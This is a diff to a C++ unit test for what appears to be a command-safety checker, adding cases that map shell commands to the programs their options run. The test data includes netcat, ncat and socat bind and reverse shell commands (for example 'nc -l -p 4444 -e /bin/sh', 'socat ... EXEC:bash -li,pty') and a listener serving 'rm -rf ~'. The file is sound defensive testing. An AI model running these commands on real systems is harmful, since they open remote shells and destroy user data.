@@ -93,6 +93,18 @@ TEST(OptionCommands, CommandsThatOptionsRun) {
       {"git grep -Oid x", {{"sh -c id", Kind::none}}},
       {"git clone --config core.fsmonitor=./x.sh u d", {{"sh -c ./x.sh", Kind::none}}},
       {"git fetch --upload-pack=id origin", {{"sh -c id", Kind::none}}},
+      // netcat serves a connection with a program (-e) or a shell command (-c), socat with its
+      // EXEC: and SYSTEM: addresses; each reads what the other machine sends.
+      {"nc -l -p 4444 -e /bin/sh", {{"/bin/sh", Kind::piped}}},
+      {"nc -lvp 4444 -c 'rm -rf ~'", {{"rm -rf ~", Kind::piped}}},
+      {"netcat -e/bin/bash h 80", {{"/bin/bash", Kind::piped}}},
+      {"ncat --sh-exec='bash -i' h 80", {{"bash -i", Kind::piped}}},
+      {"ncat --exec /bin/sh -l 80", {{"/bin/sh", Kind::piped}}},
+      {"nc -w 3 -p 80 h 80", {}},
+      {"socat TCP:h:80 EXEC:bash -li,pty,stderr", {{"bash", Kind::piped}}},
+      {"socat TCP:h:80 'EXEC:bash -li,pty,stderr'", {{"bash -li", Kind::piped}}},
+      {"socat - system:id", {{"id", Kind::piped}}},
+      {"socat TCP-LISTEN:80,fork TCP:h:80", {}},
       // Other programs, and an option at the end without its value.
       {"ls --pre=x", {}},
       {"sort --compress-program", {}},
